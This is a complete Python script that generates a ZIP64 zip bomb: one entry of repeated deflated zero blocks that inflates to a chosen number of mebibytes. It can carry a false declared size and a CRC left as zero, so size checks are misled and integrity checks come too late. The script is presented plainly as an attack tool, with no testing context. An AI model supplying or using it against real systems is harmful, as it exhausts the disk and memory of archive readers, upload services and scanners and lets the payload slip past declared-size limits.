#!/usr/bin/python3
"""Writes a zip bomb: one deflated entry of zeros that really inflates to INFLATED_MIB MiB, declaring DECLARED bytes
(ZIP64 headers, so both may pass 4 GiB). The repeated deflate blocks keep a 5 GiB bomb near 5 MB, and the file is
made in well under a second. The CRC-32 is that of DECLARED zero bytes up to 64 MiB, else 0: a reader that gets as
far as checking it has inflated too much already.

    make_zip_bomb.py OUT.zip ENTRY_NAME INFLATED_MIB DECLARED"""
import struct
import sys
import zlib

MIB = 1 << 20


def deflated_zeros(mib):
    compressor = zlib.compressobj(9, zlib.DEFLATED, -15)
    # After a full flush the compressor starts afresh, so every further MiB gives the very same bytes.
    unit = compressor.compress(bytes(MIB)) + compressor.flush(zlib.Z_FULL_FLUSH)
    return unit * mib + compressor.flush(zlib.Z_FINISH)


def zero_crc(size):
    if size > 64 * MIB:
        return 0
    return zlib.crc32(bytes(size))


def write_bomb(path, name, inflated_mib, declared):
    data = deflated_zeros(inflated_mib)
    name = name.encode()
    crc = zero_crc(declared)
    unknown = 0xFFFFFFFF  # the sizes are in the ZIP64 extra field
    extra = struct.pack("<HHQQ", 0x0001, 16, declared, len(data))
    local = struct.pack("<IHHHHHIIIHH", 0x04034B50, 45, 0, 8, 0, 0x21, crc, unknown, unknown, len(name),
                        len(extra)) + name + extra
    central = struct.pack("<IHHHHHHIIIHHHHHII", 0x02014B50, 45, 45, 0, 8, 0, 0x21, crc, unknown, unknown, len(name),
                          len(extra), 0, 0, 0, 0, 0) + name + extra
    central_at = len(local) + len(data)
    end64_at = central_at + len(central)
    end64 = struct.pack("<IQHHIIQQQQ", 0x06064B50, 44, 45, 45, 0, 0, 1, 1, len(central), central_at)
    locator = struct.pack("<IIQI", 0x07064B50, 0, end64_at, 1)
    end = struct.pack("<IHHHHIIH", 0x06054B50, 0, 0, 1, 1, len(central), central_at, 0)
    with open(path, "wb") as out:
        out.write(local + data + central + end64 + locator + end)


if __name__ == "__main__":
    if len(sys.argv) != 5:
        sys.exit(__doc__)
    write_bomb(sys.argv[1], sys.argv[2], int(sys.argv[3]), int(sys.argv[4]))
